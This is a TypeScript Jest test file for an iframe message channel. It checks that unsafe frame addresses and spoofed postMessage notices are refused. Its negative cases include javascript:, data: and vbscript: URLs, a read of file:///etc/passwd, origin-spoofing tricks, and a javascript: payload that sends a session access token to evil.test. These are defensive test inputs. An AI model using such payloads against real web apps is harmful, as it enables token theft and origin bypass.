import {
  attachFrameChannel,
  frameAddress,
  MAX_NOTICE_ADDRESS_LENGTH,
  NAVIGATION_NOTICE_KEY,
  replaceFrameAddress,
} from './frameChannel';
import type { FrameChannel, Hearing } from './frameChannel';

const APP = 'http://127.0.0.1:8081';
const PAGE_ORIGIN = 'http://127.0.0.1:4031';
const PAGE = `${PAGE_ORIGIN}/apps/bridge/`;

describe('frameAddress', () => {
  it.each([
    ['http://127.0.0.1:4031/apps/?a=1#top', 'http://127.0.0.1:4031/apps/?a=1#top'],
    ['HTTPS://Example.TEST', 'https://example.test/'],
    // What the browser would load, not what the text seems to say.
    ['http://127.0.0.1:4031\\@127.0.0.1:8081/', 'http://127.0.0.1:4031/@127.0.0.1:8081/'],
  ])('lets a frame load %s as %s', (url, loaded) => {
    expect(frameAddress(url, APP)).toBe(loaded);
  });

  it.each([
    ['a script', 'javascript:alert(document.cookie)'],
    ['a script in disguise', ' JaVaScRiPt:alert(1)'],
    ['inline data', 'data:text/html,<script>alert(1)</script>'],
    ['a blob of a trusted origin', 'blob:http://127.0.0.1:4031/9b1c'],
    ['a file', 'file:///etc/passwd'],
    ['an outside program', 'vbscript:msgbox(1)'],
    ['a blank page', 'about:blank'],
    ['the app scheme', 'vud.eredirider.irivede://callback?code=1'],
    ['no address', ''],
    ['no host', 'http://'],
    ["the app's own origin", 'http://127.0.0.1:8081/HomeScreen'],
    ["the app's origin in capitals", 'HTTP://127.0.0.1:8081/'],
    ["the app's origin with a padded port", 'http://127.0.0.1:08081/'],
    ["the app's origin in hex", 'http://0x7f.0.0.1:8081/'],
    ["the app's origin percent-encoded", 'http://%31%32%37.0.0.1:8081/'],
    ["the app's origin split by a line break", 'http://127.0.0.1:80\n81/'],
    ["the app's origin behind user info", 'http://evil.test@127.0.0.1:8081/'],
  ])('refuses %s', (_, url) => {
    expect(frameAddress(url, APP)).toBeNull();
  });
});

describe('the frame channel', () => {
  let frame: HTMLIFrameElement;
  let channel: FrameChannel;
  const onLocation = jest.fn();
  const onNavigate = jest.fn();
  const onMessage = jest.fn();

  beforeEach(() => {
    frame = document.createElement('iframe');
    document.body.appendChild(frame);
    channel = attachFrameChannel(frame, PAGE, { onLocation, onNavigate, onMessage }, window, APP);
  });
  afterEach(() => {
    channel.detach();
    frame.remove();
    jest.clearAllMocks();
  });

  const post = (data: unknown, origin: string, source: Window | null = frame.contentWindow) =>
    window.dispatchEvent(new MessageEvent('message', { data, origin, source }));
  const notice = (kind: 'location' | 'navigate', url: string) => ({
    [NAVIGATION_NOTICE_KEY]: kind,
    url,
  });

  it.each([
    [
      'the page itself, for its own address',
      PAGE_ORIGIN,
      `${PAGE_ORIGIN}/step-2?x=1`,
      `${PAGE_ORIGIN}/step-2?x=1`,
    ],
    [
      'the page, as the browser writes its address',
      PAGE_ORIGIN,
      'HTTP://127.0.0.1:4031/a b',
      `${PAGE_ORIGIN}/a%20b`,
    ],
    [
      'a page the frame moved on to, for its own address',
      'http://127.0.0.1:4033',
      'http://127.0.0.1:4033/',
      'http://127.0.0.1:4033/',
    ],
  ])('records a location notice from %s', (_, sender, url, recorded) => {
    post(notice('location', url), sender);
    expect(onLocation).toHaveBeenCalledWith(recorded);
    expect(channel.currentUrl()).toBe(recorded);
    expect(onMessage).not.toHaveBeenCalled();
  });

  it.each([
    [
      'an opaque page, for a script',
      'null',
      'javascript:fetch("//evil.test/?"+sessionStorage.access_token)',
    ],
    ['an opaque page, for inline data', 'null', 'data:text/html,hi'],
    ['an opaque page, for a trusted address', 'null', `${PAGE_ORIGIN}/`],
    ['the page, for a script', PAGE_ORIGIN, 'javascript://127.0.0.1:4031/%0aalert(1)'],
    ['the page, for a blob of its own origin', PAGE_ORIGIN, `blob:${PAGE_ORIGIN}/9b1c`],
    ['the page, for another origin', PAGE_ORIGIN, 'http://127.0.0.1:4032/x'],
    [
      'the page, for an address that only looks like its own',
      PAGE_ORIGIN,
      'http://evil.test\\@127.0.0.1:4031/',
    ],
    ['the page, for the app', PAGE_ORIGIN, `${APP}/HomeScreen`],
    ['the app origin, for the app', APP, `${APP}/HomeScreen`],
  ])('ignores a location notice from %s', (_, sender, url) => {
    post(notice('location', url), sender);
    expect(onLocation).not.toHaveBeenCalled();
    expect(channel.currentUrl()).toBe(PAGE);
    expect(onMessage).not.toHaveBeenCalled();
  });

  it.each([
    ['to the app scheme', 'vud.eredirider.irivede://callback?code=1'],
    ['to its next page', `${PAGE_ORIGIN}/next`],
  ])("asks the host about a navigate notice from the frame's page %s", (_, url) => {
    post(notice('navigate', url), PAGE_ORIGIN);
    expect(onNavigate).toHaveBeenCalledWith(url);
    expect(channel.currentUrl()).toBe(PAGE);
  });

  it.each([
    ['an opaque page, to the app', 'null', `${APP}/`],
    ['an opaque page, to a trusted page', 'null', `${PAGE_ORIGIN}/next`],
    [
      'another origin than the page the frame shows',
      'http://127.0.0.1:4033',
      `${PAGE_ORIGIN}/next`,
    ],
    ['the app origin', APP, `${PAGE_ORIGIN}/next`],
  ])('ignores a navigate notice from %s', (_, sender, url) => {
    post(notice('navigate', url), sender);
    expect(onNavigate).not.toHaveBeenCalled();
    expect(onMessage).not.toHaveBeenCalled();
  });

  it("hears nothing from another window, not even a notice in the page's name", () => {
    const other = document.createElement('iframe');
    document.body.appendChild(other);
    post(notice('location', `${PAGE_ORIGIN}/x`), PAGE_ORIGIN, other.contentWindow);
    post(notice('navigate', `${PAGE_ORIGIN}/x`), PAGE_ORIGIN, window);
    post('{"action":"log_out"}', PAGE_ORIGIN, null);
    expect([onLocation, onNavigate, onMessage].map((f) => f.mock.calls.length)).toEqual([0, 0, 0]);
    other.remove();
  });

  it("after a notice of another page, tells the page's messages by their sender alone", () => {
    post(notice('location', 'http://127.0.0.1:4033/moved'), 'http://127.0.0.1:4033');
    post('hi', PAGE_ORIGIN);
    post('{"action":"get_configs"}', 'null');
    expect(onMessage.mock.calls.map(([m]) => [m.url, m.origin])).toEqual([
      [`${PAGE_ORIGIN}/`, PAGE_ORIGIN],
      ['null/', 'null'],
    ]);
  });
});

describe('the frame channel, by what it hears of a sender', () => {
  const TRUSTED = 'http://127.0.0.1:4031';
  const OTHER = 'http://127.0.0.1:4033';
  let frame: HTMLIFrameElement;
  let channel: FrameChannel | undefined;
  const events = { onLocation: jest.fn(), onNavigate: jest.fn(), onMessage: jest.fn() };
  const onRefused = jest.fn();

  beforeEach(() => {
    frame = document.createElement('iframe');
    document.body.appendChild(frame);
  });
  afterEach(() => {
    channel?.detach();
    frame.remove();
    jest.clearAllMocks();
  });

  function listen(hearing: (origin: string) => Hearing) {
    channel = attachFrameChannel(
      frame,
      `${OTHER}/apps/`,
      { ...events, hearing, onRefused },
      window,
      APP,
    );
  }

  /** Posts `data` from the frame and answers how often the channel read it. */
  function post(data: unknown, origin: string): number {
    let reads = 0;
    const event = new MessageEvent('message', { origin, source: frame.contentWindow });
    Object.defineProperty(event, 'data', {
      get: () => {
        reads += 1;
        return data;
      },
    });
    window.dispatchEvent(event);
    return reads;
  }

  const deep = () => {
    let value: Record<string, unknown> = { action: 'get_configs' };
    for (let i = 0; i < 50; i += 1) value = { value };
    return value;
  };
  const location = { [NAVIGATION_NOTICE_KEY]: 'location', url: `${OTHER}/apps/step-2` };
  const navigate = { [NAVIGATION_NOTICE_KEY]: 'navigate', url: `${OTHER}/apps/next` };

  it.each([
    ['a nested object', deep()],
    ['text', '{"action":"get_configs"}'],
    ['a location notice', location],
    ['a navigate notice', navigate],
  ])('reads nothing of %s from a sender it hears in nothing, and says so', (_, data) => {
    const hearing = jest.fn((origin: string) => (origin === TRUSTED ? 'everything' : 'nothing'));
    listen(hearing);
    expect(post(data, OTHER)).toBe(0);
    expect(hearing).toHaveBeenCalledWith(OTHER);
    expect(onRefused).toHaveBeenCalledWith(OTHER);
    expect(Object.values(events).flatMap((f) => f.mock.calls)).toEqual([]);
  });

  it("follows only the notices of a sender it hears in notices, and reads no opaque page's", () => {
    listen(() => 'notices');
    post(location, OTHER);
    post(navigate, OTHER);
    post('{"action":"get_configs"}', OTHER);
    expect(post(navigate, 'null')).toBe(0);
    expect(events.onLocation.mock.calls).toEqual([[`${OTHER}/apps/step-2`]]);
    expect(events.onNavigate.mock.calls).toEqual([[`${OTHER}/apps/next`]]);
    expect(events.onMessage).not.toHaveBeenCalled();
    expect(onRefused).not.toHaveBeenCalled();
  });

  it.each([
    ['follows a notice whose address of its own is at the bound', 0, 1],
    ['drops a notice whose address of its own is one over the bound', 1, 0],
  ])('%s', (_, over, heard) => {
    listen(() => 'everything');
    const own = `${OTHER}/apps/#`;
    const url = own + 'x'.repeat(MAX_NOTICE_ADDRESS_LENGTH - own.length + over);
    post({ [NAVIGATION_NOTICE_KEY]: 'location', url }, OTHER);
    post({ [NAVIGATION_NOTICE_KEY]: 'navigate', url }, OTHER);
    expect([events.onLocation.mock.calls.length, events.onNavigate.mock.calls.length]).toEqual([
      heard,
      heard,
    ]);
    // A notice is never handed on as a message, however long.
    expect(events.onMessage).not.toHaveBeenCalled();
  });
});

describe('replaceFrameAddress', () => {
  const fakeFrame = (replace?: (url: string) => void) =>
    ({
      contentWindow: replace ? { location: { replace } } : null,
      src: '',
    }) as unknown as HTMLIFrameElement;

  it("replaces the frame's page, leaving its first address on the element", () => {
    const replace = jest.fn();
    const frame = fakeFrame(replace);
    replaceFrameAddress(frame, PAGE);
    expect(replace).toHaveBeenCalledWith(PAGE);
    expect(frame.src).toBe('');
  });

  it.each([
    ['a frame without a window', undefined],
    [
      'a window that will not move',
      () => {
        throw new DOMException('blocked', 'SecurityError');
      },
    ],
  ])('gives %s the address as its source', (_, replace) => {
    const frame = fakeFrame(replace);
    replaceFrameAddress(frame, PAGE);
    expect(frame.src).toBe(PAGE);
  });
});
